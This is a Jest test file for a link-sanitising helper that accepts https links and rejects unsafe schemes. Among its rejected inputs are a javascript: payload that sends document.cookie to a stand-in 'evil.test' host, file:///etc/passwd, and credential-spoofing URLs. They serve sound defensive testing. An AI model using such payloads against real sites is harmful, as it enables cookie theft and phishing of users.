import { Expose, Transform } from 'class-transformer';

import { logger } from '@shared/logger';
import { validate } from '@shared/mapping/validate';
import { isSafeWebLink, safeLink, toSafeLink, toSafeLinkWith } from './safeLink';

describe('isSafeWebLink', () => {
  it.each([
    ['https://club.test', true],
    ['https://club.test:8443/a/b?c=d#e', true],
    ['HTTPS://Club.Test/', true],
    ['https://sub.club-1.test/путь', true],
    ['http://club.test', false],
    ['javascript:alert(1)', false],
    ['file:///etc/passwd', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
    ['clubapp://open', false],
    ['https:club.test', false],
    ['https://', false],
    ['https://good.test@evil.test/', false],
    ['https://evil.test\\@good.test/', false],
    ['https://club.test/a b', false],
    ['https://club.test\n', false],
    ['https://club.test:port/', false],
    ['https://-bad.test/', false],
    ['club.test', false],
    [42, false],
    [null, false],
  ])('%j gives %s', (text, expected) => {
    expect(isSafeWebLink(text)).toBe(expected);
  });

  it('accepts http only when asked', () => {
    expect(isSafeWebLink('http://club.test/a', { allowHttp: true })).toBe(true);
    expect(isSafeWebLink('ftp://club.test/a', { allowHttp: true })).toBe(false);
  });
});

describe('safeLink', () => {
  const warn = jest.spyOn(logger, 'warn');
  beforeEach(() => warn.mockClear());

  it.each([
    ['https://club.test/a', {}, 'https://club.test/a'],
    ['  https://club.test/a  ', {}, 'https://club.test/a'],
    ['http://club.test/a', { allowHttp: true }, 'http://club.test/a'],
    ['tel:+7 (999) 123-45-67', { allowTel: true }, 'tel:+7 (999) 123-45-67'],
    ['mailto:desk@club.test?subject=Hi', { allowMailto: true }, 'mailto:desk@club.test?subject=Hi'],
    ['vk.com/club', { completeHttps: true }, 'https://vk.com/club'],
    ['www.club.test/about?x=1', { completeHttps: true }, 'https://www.club.test/about?x=1'],
  ])('accepts %j with %j', (value, options, expected) => {
    expect(safeLink(value, options)).toBe(expected);
    expect(warn).not.toHaveBeenCalled();
  });

  it.each([
    ['http://club.test/a', {}, 'http://club.test'],
    ['tel:+79991234567', {}, 'scheme tel:'],
    ['tel:javascript:alert(1)', { allowTel: true }, 'scheme tel:'],
    ['mailto:a@b.test', {}, 'scheme mailto:'],
    [
      'javascript:fetch("//evil.test?"+document.cookie)',
      { completeHttps: true },
      'scheme javascript:',
    ],
    ['JavaScript:alert(1)', { allowHttp: true, allowTel: true }, 'scheme javascript:'],
    ['intent://scan/#Intent;end', {}, 'intent://scan'],
    ['file:///etc/passwd', {}, 'scheme file:'],
    ['vk.com/club', {}, 'a text without scheme'],
    ['just words', { completeHttps: true }, 'a text without scheme'],
  ])('drops %j with %j and names only %j', (value, options, shown) => {
    expect(safeLink(value, options)).toBeUndefined();
    expect(warn).toHaveBeenCalledTimes(1);
    expect(warn).toHaveBeenCalledWith(`Skip unsafe link: ${shown}`);
  });

  it('never writes the path, query or credentials of a dropped link', () => {
    safeLink('http://user:secret@club.test/reset?token=abc123');
    const line = String(warn.mock.calls[0]?.[0]);
    expect(line).toBe('Skip unsafe link: http://club.test');
    expect(line).not.toMatch(/secret|abc123|token|user/);
  });

  it.each([undefined, null, ''])('gives absent silently for %j', (value) => {
    expect(safeLink(value)).toBeUndefined();
    expect(warn).not.toHaveBeenCalled();
  });

  it('drops a value that is not a text with a warning', () => {
    expect(safeLink(42)).toBeUndefined();
    expect(warn).toHaveBeenCalledWith('Skip link that is not a text: number');
  });
});

describe('as transforms', () => {
  class Links {
    @Expose()
    @Transform(toSafeLink)
    site?: string = undefined;

    @Expose()
    @Transform(toSafeLinkWith({ allowHttp: true }))
    page?: string = undefined;
  }

  it('keeps safe links and drops the rest', async () => {
    const warn = jest.spyOn(logger, 'warn').mockClear();
    const links = await validate(
      { site: 'javascript:alert(1)', page: 'http://club.test/p' },
      Links,
    );
    expect(links).toEqual(
      Object.assign(new Links(), { site: undefined, page: 'http://club.test/p' }),
    );
    expect(warn).toHaveBeenCalledWith('Skip unsafe link: scheme javascript:');
  });
});
